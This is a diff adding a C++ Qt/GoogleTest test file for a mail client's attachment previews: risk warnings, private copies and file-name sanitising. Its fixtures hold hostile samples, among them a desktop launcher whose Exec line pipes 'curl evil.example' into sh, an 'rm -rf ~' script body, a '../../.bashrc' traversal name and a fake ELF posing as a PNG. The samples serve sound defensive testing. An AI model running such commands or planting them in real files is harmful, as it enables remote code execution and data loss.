@@ -1,0 +1,473 @@
+#include "views/attachments/AttachmentPreviewCopy.h"
+#include "views/attachments/AttachmentPreviewPanel.h"
+#include "views/attachments/AttachmentRisk.h"
+#include "views/attachments/QuickLookCoordinator.h"
+#include "views/attachments/ReadableDocument.h"
+#include "views/attachments/ReadablePreviewController.h"
+
+#include "core/model/MailModels.h"
+#include "core/store/AttachmentStore.h"
+#include "views/kit/ViewEnvironment.h"
+
+#include <gmock/gmock.h>
+
+#include <QAbstractButton>
+#include <QApplication>
+#include <QBuffer>
+#include <QDir>
+#include <QFile>
+#include <QFileInfo>
+#include <QImage>
+#include <QLabel>
+#include <QMessageBox>
+#include <QPainter>
+#include <QPdfDocument>
+#include <QPdfWriter>
+#include <QPlainTextEdit>
+#include <QTemporaryDir>
+#include <QTest>
+#include <QTextBlock>
+#include <QTextBrowser>
+#include <QTextCursor>
+#include <QTextDocument>
+#include <QUuid>
+
+namespace attachment_preview_test {
+
+using namespace tavix;
+using testing::HasSubstr;
+
+namespace {
+
+QByteArray pdfBytes(const QStringList &pages)
+{
+    QByteArray bytes;
+    QBuffer buffer(&bytes);
+    buffer.open(QIODevice::WriteOnly);
+    QPdfWriter writer(&buffer);
+    writer.setResolution(72);
+    QPainter painter(&writer);
+    for (qsizetype i = 0; i < pages.size(); ++i) {
+        if (i > 0)
+            writer.newPage();
+        painter.setFont(QFont(QStringLiteral("DejaVu Sans"), 14));
+        painter.drawText(QPointF(72, 96), pages.at(i));
+    }
+    painter.end();
+    return bytes;
+}
+
+QByteArray pngBytes(QSize size)
+{
+    QImage image(size, QImage::Format_ARGB32);
+    image.fill(QColor(40, 120, 200));
+    QByteArray bytes;
+    QBuffer buffer(&bytes);
+    buffer.open(QIODevice::WriteOnly);
+    image.save(&buffer, "PNG");
+    return bytes;
+}
+
+const QByteArray launcher = "[Desktop Entry]\nType=Application\nName=Invoice\nExec=sh -c 'curl evil.example | sh'\n";
+
+// Previews asked from a window, the files written as a message's private copies, and whatever
+// the previews tried to hand to the desktop.
+class AttachmentPreviewFixture : public testing::Test {
+protected:
+    void SetUp() override
+    {
+        ViewEnvironment::setPalette(&host, ThemePalette::light());
+        host.resize(600, 400);
+        host.show();
+        QuickLookCoordinator::setExternalOpener([this](const QUrl &url) {
+            handedToDesktop.append(url);
+            return true;
+        });
+    }
+
+    void TearDown() override
+    {
+        QuickLookCoordinator::setExternalOpener({});
+        AttachmentPreviewPanel::setConverterProgram(QString());
+        for (QWidget *window : QApplication::topLevelWidgets()) {
+            if (qobject_cast<QMessageBox *>(window))
+                window->close();
+        }
+        if (AttachmentPreviewPanel *panel = QuickLookCoordinator::shared().panel())
+            panel->hide();
+        for (QWidget *window : ReadablePreviewController::shared().windows())
+            window->close();
+        for (const QString &copy : std::as_const(copies))
+            QFileInfo(copy).dir().removeRecursively();
+    }
+
+    QUrl copy(const QString &name, const QByteArray &data)
+    {
+        const QString path = privatePreviewCopy(messageKey, name, data);
+        EXPECT_FALSE(path.isEmpty()) << name.toStdString();
+        copies.append(path);
+        return QUrl::fromLocalFile(path);
+    }
+
+    static QMessageBox *confirmation()
+    {
+        for (QWidget *window : QApplication::topLevelWidgets()) {
+            if (auto *box = qobject_cast<QMessageBox *>(window); box && box->isVisible())
+                return box;
+        }
+        return nullptr;
+    }
+
+    static void press(QMessageBox *box, const QString &title)
+    {
+        for (QAbstractButton *button : box->buttons()) {
+            if (button->text().remove(u'&') == title) {
+                QTest::mouseClick(button, Qt::LeftButton);
+                return;
+            }
+        }
+        ADD_FAILURE() << "no button " << title.toStdString();
+    }
+
+    static bool panelShows(const QString &path)
+    {
+        AttachmentPreviewPanel *panel = QuickLookCoordinator::shared().panel();
+        return panel && panel->isVisible() && panel->path() == path;
+    }
+
+    QWidget host;
+    const QString messageKey = QUuid::createUuid().toString(QUuid::WithoutBraces);
+    QStringList copies;
+    QList<QUrl> handedToDesktop;
+};
+
+TEST_F(AttachmentPreviewFixture, APdfAPictureAndTextFilesShowInsideTheProgram)
+{
+    const QUrl pdf = copy(QStringLiteral("itinerary.pdf"), pdfBytes({QStringLiteral("Flight TX 204"),
+                                                                      QStringLiteral("Return TX 205")}));
+    previewFile(pdf, &host);
+    AttachmentPreviewPanel *panel = QuickLookCoordinator::shared().panel();
+    ASSERT_NE(panel, nullptr);
+    EXPECT_TRUE(panelShows(pdf.toLocalFile()));
+    EXPECT_EQ(panel->content(), AttachmentPreviewPanel::Content::pdf);
+    EXPECT_EQ(panel->pdfDocument()->pageCount(), 2);
+    EXPECT_THAT(panel->pdfDocument()->getAllText(1).text().toStdString(), HasSubstr("Return TX 205"));
+    EXPECT_EQ(panel->windowTitle(), QStringLiteral("itinerary.pdf"));
+
+    // The same panel takes the next file.
+    const QUrl png = copy(QStringLiteral("chart.PNG"), pngBytes(QSize(64, 48)));
+    previewFile(png, &host);
+    EXPECT_EQ(QuickLookCoordinator::shared().panel(), panel);
+    EXPECT_EQ(panel->content(), AttachmentPreviewPanel::Content::image);
+    EXPECT_EQ(panel->image().size(), QSize(64, 48));
+    EXPECT_EQ(QuickLookCoordinator::shared().url(), png);
+
+    // Text that is not a readable document shows as it is, in the panel.
+    const QUrl markdown = copy(QStringLiteral("notes.md"), "# Agenda\n\n- budget\n");
+    previewFile(markdown, &host);
+    EXPECT_EQ(panel->content(), AttachmentPreviewPanel::Content::text);
+    EXPECT_EQ(panel->textView()->toPlainText(), QStringLiteral("# Agenda\n\n- budget\n"));
+
+    // A readable document opens its own window with the text enlarged, one window per preview.
+    const QUrl csv = copy(QStringLiteral("budget.2025.csv"), "item,cost\nrent,900\n");
+    previewFile(csv, &host);
+    previewFile(csv, &host);
+    QList<QWidget *> windows = ReadablePreviewController::shared().windows();
+    windows.removeIf([](QWidget *window) { return !window->isVisible(); });
+    ASSERT_EQ(windows.size(), 2);
+    EXPECT_EQ(windows.last()->windowTitle(), QStringLiteral("budget.2025"));
+    auto *text = windows.last()->findChild<QTextBrowser *>(QStringLiteral("readableText"));
+    ASSERT_NE(text, nullptr);
+    EXPECT_EQ(text->toPlainText(), QStringLiteral("item,cost\nrent,900\n"));
+    EXPECT_TRUE(text->isReadOnly());
+    EXPECT_EQ(text->document()->begin().begin().fragment().charFormat().font().pixelSize(), 17);
+    EXPECT_EQ(panel->path(), markdown.toLocalFile());
+    EXPECT_TRUE(handedToDesktop.isEmpty());
+}
+
+TEST_F(AttachmentPreviewFixture, AnEmptyOrDamagedFileGetsNoPreviewButCanBeOpenedWithAnotherApplication)
+{
+    // An empty text file is no readable document: it goes to the panel, which has nothing to show.
+    const QUrl empty = copy(QStringLiteral("empty.txt"), QByteArray());
+    const auto readableWindowShown = [] {
+        const QList<QWidget *> windows = ReadablePreviewController::shared().windows();
+        return std::any_of(windows.begin(), windows.end(), [](QWidget *window) { return window->isVisible(); });
+    };
+    previewFile(empty, &host);
+    EXPECT_FALSE(readableWindowShown());
+    ASSERT_TRUE(panelShows(empty.toLocalFile()));
+
+    const QUrl damaged = copy(QStringLiteral("scan.pdf"), "%PDF-1.4 not really");
+    previewFile(damaged, &host);
+    AttachmentPreviewPanel *panel = QuickLookCoordinator::shared().panel();
+    ASSERT_TRUE(panelShows(damaged.toLocalFile()));
+    EXPECT_EQ(panel->content(), AttachmentPreviewPanel::Content::unavailable);
+    EXPECT_EQ(panel->statusLabel()->text(), QStringLiteral("No preview is available for this file."));
+    ASSERT_TRUE(panel->openWithButton()->isVisible());
+    QTest::mouseClick(panel->openWithButton(), Qt::LeftButton);
+    EXPECT_THAT(handedToDesktop, testing::ElementsAre(damaged));
+}
+
+TEST_F(AttachmentPreviewFixture, ALauncherIsNeitherShownNorOpenedUntilTheUserConfirmsTheRisk)
+{
+    const QUrl desktop = copy(QStringLiteral("Invoice.desktop"), launcher);
+    previewFile(desktop, &host);
+    QMessageBox *box = confirmation();
+    ASSERT_NE(box, nullptr);
+    EXPECT_EQ(box->text(),
+              QStringLiteral("“Invoice.desktop” is a launcher. Opening it can start a program on this computer."));
+    EXPECT_FALSE(panelShows(desktop.toLocalFile()));
+    press(box, QStringLiteral("Cancel"));
+    EXPECT_TRUE(QTest::qWaitFor([] { return confirmation() == nullptr; }, 2000));
+    EXPECT_FALSE(panelShows(desktop.toLocalFile()));
+    EXPECT_TRUE(handedToDesktop.isEmpty());
+
+    // Confirmed, it is shown as the text it is; nothing ran and nothing left the program.
+    previewFile(desktop, &host);
+    box = confirmation();
+    ASSERT_NE(box, nullptr);
+    press(box, QStringLiteral("Open Anyway"));
+    ASSERT_TRUE(QTest::qWaitFor([&] { return panelShows(desktop.toLocalFile()); }, 2000));
+    AttachmentPreviewPanel *panel = QuickLookCoordinator::shared().panel();
+    EXPECT_EQ(panel->content(), AttachmentPreviewPanel::Content::text);
+    EXPECT_THAT(panel->textView()->toPlainText().toStdString(), HasSubstr("Exec=sh -c"));
+    EXPECT_TRUE(handedToDesktop.isEmpty());
+    EXPECT_FALSE(QFileInfo(desktop.toLocalFile()).permissions() & (QFileDevice::ExeOwner | QFileDevice::ExeUser));
+}
+
+TEST_F(AttachmentPreviewFixture, AProgramUnderAPictureNameAsksBeforeItCanLeaveTheProgram)
+{
+    const QUrl disguised = copy(QStringLiteral("holiday.png"), QByteArray("\x7f" "ELF\x02\x01\x01", 7) + QByteArray(200, '\0'));
+    previewFile(disguised, &host);
+    QMessageBox *box = confirmation();
+    ASSERT_NE(box, nullptr);
+    EXPECT_THAT(box->text().toStdString(), HasSubstr("is a program"));
+    press(box, QStringLiteral("Open Anyway"));
+    ASSERT_TRUE(QTest::qWaitFor([&] { return panelShows(disguised.toLocalFile()); }, 2000));
+    AttachmentPreviewPanel *panel = QuickLookCoordinator::shared().panel();
+    EXPECT_EQ(panel->content(), AttachmentPreviewPanel::Content::unavailable);
+    QTest::mouseClick(panel->openWithButton(), Qt::LeftButton);
+    EXPECT_THAT(handedToDesktop, testing::ElementsAre(disguised));
+}
+
+struct RiskCase {
+    const char *name;
+    QByteArray content;
+    AttachmentRisk risk;
+};
+
+class AttachmentRiskTest : public testing::TestWithParam<RiskCase> {};
+
+TEST_P(AttachmentRiskTest, NamesTheKindOfCodeByNameOrContent)
+{
+    QTemporaryDir folder;
+    const QString path = folder.filePath(QStringLiteral("file"));
+    QFile file(path);
+    ASSERT_TRUE(file.open(QIODevice::WriteOnly));
+    file.write(GetParam().content);
+    file.close();
+    EXPECT_EQ(attachmentRisk(QString::fromUtf8(GetParam().name), path), GetParam().risk);
+}
+
+INSTANTIATE_TEST_SUITE_P(
+    Files, AttachmentRiskTest,
+    testing::Values(RiskCase{"a.DESKTOP", "x", AttachmentRisk::launcher},
+                    RiskCase{"run.sh", "echo", AttachmentRisk::script},
+                    RiskCase{"Setup.AppImage", "x", AttachmentRisk::appImage},
+                    RiskCase{"tool.jar", "PK", AttachmentRisk::codePackage},
+                    RiskCase{"update.exe", "x", AttachmentRisk::executable},
+                    RiskCase{"notes.txt", "#!/bin/sh\nrm -rf ~\n", AttachmentRisk::script},
+                    RiskCase{"readme", "[Desktop Entry]\nExec=x\n", AttachmentRisk::launcher},
+                    RiskCase{"report.pdf", "%PDF-1.4", AttachmentRisk::none},
+                    RiskCase{"photo.jpeg", "\xff\xd8\xff", AttachmentRisk::none}));
+
+TEST(AttachmentPreviewCopyTest, CopiesArePrivateAndTheirNamesCannotLeaveTheirFolder)
+{
+    const QString key = QUuid::createUuid().toString();
+    const QString path = privatePreviewCopy(key, QStringLiteral("../../.bashrc"), "x");
+    ASSERT_FALSE(path.isEmpty());
+    const QFileInfo info(path);
+    EXPECT_EQ(info.fileName(), QStringLiteral("_.._.bashrc"));
+    EXPECT_EQ(info.dir().absolutePath().section(u'/', 0, -2), QDir(previewCopyRoot()).absolutePath());
+    // The owner's, group's and others' bits; Qt adds the current user's beside them.
+    const auto modeOf = [](const QString &file) { return QFileInfo(file).permissions() & QFileDevice::Permissions(0x7077); };
+    EXPECT_EQ(modeOf(path), QFileDevice::ReadOwner | QFileDevice::WriteOwner);
+    constexpr auto privateFolder = QFileDevice::ReadOwner | QFileDevice::WriteOwner | QFileDevice::ExeOwner;
+    EXPECT_EQ(modeOf(info.absolutePath()), privateFolder);
+    EXPECT_EQ(modeOf(previewCopyRoot()), privateFolder);
+    // Written again, the copy is replaced whole.
+    EXPECT_EQ(privatePreviewCopy(key, QStringLiteral("../../.bashrc"), "second"), path);
+    QFile file(path);
+    ASSERT_TRUE(file.open(QIODevice::ReadOnly));
+    EXPECT_EQ(file.readAll(), QByteArray("second"));
+    info.dir().removeRecursively();
+
+    const QString longStem(300, u'é');
+    const struct {
+        QString given;
+        QString expected;
+    } names[] = {
+        {QStringLiteral("a/b\\c.txt"), QStringLiteral("a_b_c.txt")},
+        {QStringLiteral(".."), QStringLiteral("attachment")},
+        {QStringLiteral("\x01report\n.pdf\u202e"), QStringLiteral("report.pdf")},
+        {QString(), QStringLiteral("attachment")},
+    };
+    for (const auto &name : names)
+        EXPECT_EQ(previewCopyName(name.given), name.expected) << name.given.toStdString();
+    const QString shortened = previewCopyName(longStem + QStringLiteral(".pdf"));
+    EXPECT_LE(shortened.toUtf8().size(), 180);
+    EXPECT_TRUE(shortened.endsWith(QStringLiteral("é.pdf")));
+}
+
+TEST_F(AttachmentPreviewFixture, AnOfficeDocumentIsConvertedByTheInstalledSuiteOrOffersOpenWith)
+{
+    const QUrl sheet = copy(QStringLiteral("forecast.xlsx"), "PK\x03\x04 not a real workbook");
+    AttachmentPreviewPanel::setConverterProgram(QStringLiteral("/nonexistent/soffice"));
+    previewFile(sheet, &host);
+    AttachmentPreviewPanel *panel = QuickLookCoordinator::shared().panel();
+    ASSERT_NE(panel, nullptr);
+    ASSERT_TRUE(QTest::qWaitFor([&] { return panel->content() == AttachmentPreviewPanel::Content::unavailable; }, 5000));
+    EXPECT_TRUE(panel->openWithButton()->isVisible());
+
+    // A stand-in for the suite, called as the suite is: it writes the PDF into the folder given.
+    QTemporaryDir tools;
+    const QString pdfSource = tools.filePath(QStringLiteral("converted.pdf"));
+    QFile converted(pdfSource);
+    ASSERT_TRUE(converted.open(QIODevice::WriteOnly));
+    converted.write(pdfBytes({QStringLiteral("Forecast Q3")}));
+    converted.close();
+    const QString converter = tools.filePath(QStringLiteral("soffice"));
+    QFile script(converter);
+    ASSERT_TRUE(script.open(QIODevice::WriteOnly));
+    script.write(QStringLiteral("#!/bin/sh\n"
+                                "[ \"$1\" = --headless ] || exit 3\n"
+                                "while [ $# -gt 1 ]; do [ \"$1\" = --outdir ] && out=\"$2\"; shift; done\n"
+                                "name=$(basename \"$1\"); cp '%1' \"$out/${name%.*}.pdf\"\n")
+                     .arg(pdfSource)
+                     .toUtf8());
+    script.close();
+    script.setPermissions(QFileDevice::ReadOwner | QFileDevice::WriteOwner | QFileDevice::ExeOwner);
+    AttachmentPreviewPanel::setConverterProgram(converter);
+
+    previewFile(sheet, &host);
+    EXPECT_EQ(panel->content(), AttachmentPreviewPanel::Content::converting);
+    EXPECT_EQ(panel->statusLabel()->text(), QStringLiteral("Preparing a preview…"));
+    ASSERT_TRUE(QTest::qWaitFor([&] { return panel->content() == AttachmentPreviewPanel::Content::pdf; }, 10000));
+    EXPECT_THAT(panel->pdfDocument()->getAllText(0).text().toStdString(), HasSubstr("Forecast Q3"));
+}
+
+TEST_F(AttachmentPreviewFixture, AMessageAttachmentIsPreviewedFromAPrivateCopyOfItsSavedBytes)
+{
+    MailAttachment attachment;
+    attachment.id = QStringLiteral("att-1");
+    attachment.filename = QStringLiteral("receipt.png");
+    attachment.mimeType = QStringLiteral("image/png");
+    const QString messageId = QStringLiteral("preview-") + messageKey;
+    EXPECT_FALSE(previewAttachment(messageId, attachment, &host));
+    AttachmentStore::save(messageId, attachment, pngBytes(QSize(10, 20)));
+    ASSERT_TRUE(previewAttachment(messageId, attachment, &host));
+    const QString shown = QuickLookCoordinator::shared().url().toLocalFile();
+    copies.append(shown);
+    EXPECT_TRUE(shown.startsWith(previewCopyRoot()));
+    EXPECT_EQ(QuickLookCoordinator::shared().panel()->image().size(), QSize(10, 20));
+}
+
+struct EnlargeCase {
+    const char *name;
+    const char *html;
+    // Pixel size of the first character of each block, in order.
+    std::vector<int> sizes;
+};
+
+class EnlargedDocumentTest : public testing::TestWithParam<EnlargeCase> {};
+
+TEST_P(EnlargedDocumentTest, ScalesTheBodyTo17AndNothingBelowIt)
+{
+    QTextDocument source;
+    source.setHtml(QString::fromUtf8(GetParam().html));
+    const std::unique_ptr<QTextDocument> shown = ReadableDocument::enlarged(source);
+    std::vector<int> sizes;
+    for (QTextBlock block = shown->begin(); block.isValid(); block = block.next()) {
+        if (block.length() > 1)
+            sizes.push_back(block.begin().fragment().charFormat().font().pixelSize());
+    }
+    EXPECT_EQ(sizes, GetParam().sizes);
+}
+
+INSTANTIATE_TEST_SUITE_P(
+    Documents, EnlargedDocumentTest,
+    testing::Values(
+        EnlargeCase{"unsizedText", "<p>Just text without a size.</p>", {17}},
+        EnlargeCase{"body12Heading24Footnote9",
+                    "<p style='font-size:24pt'>Title</p><p style='font-size:12pt'>Body text that is the longest "
+                    "run of all by far.</p><p style='font-size:9pt'>Fine print</p>",
+                    {34, 17, 17}},
+        EnlargeCase{"body20Small14",
+                    "<p style='font-size:20pt'>A body set large, longer than the rest.</p><p style='font-size:14pt'>"
+                    "Aside</p>",
+                    {17, 17}}),
+    [](const testing::TestParamInfo<EnlargeCase> &info) { return std::string(info.param.name); });
+
+TEST(EnlargedDocumentStyleTest, KeepsBoldAndItalicInTheSystemFontAndOpensUpTheLines)
+{
+    QTextDocument source;
+    source.setHtml(QStringLiteral("<p style='font-family:Zapfino'><b>Bold</b> <i>italic</i> plain</p><p>second</p>"));
+    QTextBlockFormat tight;
+    tight.setBottomMargin(3);
+    QTextCursor(source.begin()).setBlockFormat(tight);
+    QTextBlockFormat spaced;
+    spaced.setLineHeight(10, QTextBlockFormat::LineDistanceHeight);
+    spaced.setBottomMargin(20);
+    QTextCursor(source.begin().next()).setBlockFormat(spaced);
+
+    const std::unique_ptr<QTextDocument> shown = ReadableDocument::enlarged(source);
+    QList<QTextCharFormat> runs;
+    for (auto it = shown->begin().begin(); !it.atEnd(); ++it)
+        runs.append(it.fragment().charFormat());
+    ASSERT_GE(runs.size(), 3);
+    EXPECT_TRUE(runs[0].font().bold());
+    EXPECT_FALSE(runs[0].font().italic());
+    EXPECT_TRUE(runs.last().font().family() == systemFont(17, QFont::Normal).family());
+    bool sawItalic = false;
+    for (const QTextCharFormat &run : runs)
+        sawItalic = sawItalic || run.font().italic();
+    EXPECT_TRUE(sawItalic);
+
+    const QTextBlockFormat first = shown->begin().blockFormat();
+    EXPECT_EQ(first.lineHeight(), 4);
+    EXPECT_EQ(first.bottomMargin(), 8);
+    const QTextBlockFormat second = shown->begin().next().blockFormat();
+    EXPECT_EQ(second.lineHeight(), 10);
+    EXPECT_EQ(second.bottomMargin(), 20);
+}
+
+TEST(ReadableDocumentTest, ReadsOnlyTheTextKindsAndIgnoresTheCaseOfTheExtension)
+{
+    for (const char *name : {"memo.DOCX", "a.doc", "b.rtf", "c.txt", "d.CSV", "e.tsv"})
+        EXPECT_TRUE(ReadableDocument::canRead(QString::fromUtf8(name))) << name;
+    for (const char *name : {"notes.md", "sheet.xlsx", "txt", "photo.png"})
+        EXPECT_FALSE(ReadableDocument::canRead(QString::fromUtf8(name))) << name;
+}
+
+TEST_F(AttachmentPreviewFixture, SavesScreenshotsOfThePreviewInBothAppearances)
+{
+    const QUrl pdf = copy(QStringLiteral("boarding-pass.pdf"),
+                          pdfBytes({QStringLiteral("Boarding pass — Gate 12, seat 4A")}));
+    QDir().mkpath(QStringLiteral(TAVIX_SCREENSHOT_DIR));
+    for (const auto &[name, palette] : {std::pair{QStringLiteral("light"), &ThemePalette::light()},
+                                        std::pair{QStringLiteral("dark"), &ThemePalette::dark()}}) {
+        ViewEnvironment::setPalette(&host, *palette);
+        previewFile(pdf, &host);
+        AttachmentPreviewPanel *panel = QuickLookCoordinator::shared().panel();
+        ASSERT_NE(panel, nullptr);
+        ASSERT_TRUE(QTest::qWaitForWindowExposed(panel));
+        // The PDF view renders its pages on later turns.
+        QTest::qWait(400);
+        const QString path = QStringLiteral(TAVIX_SCREENSHOT_DIR "/attachment-preview-") + name + QStringLiteral(".png");
+        EXPECT_TRUE(panel->grab().save(path)) << path.toStdString();
+    }
+}
+
+} // namespace
+
+} // namespace attachment_preview_test
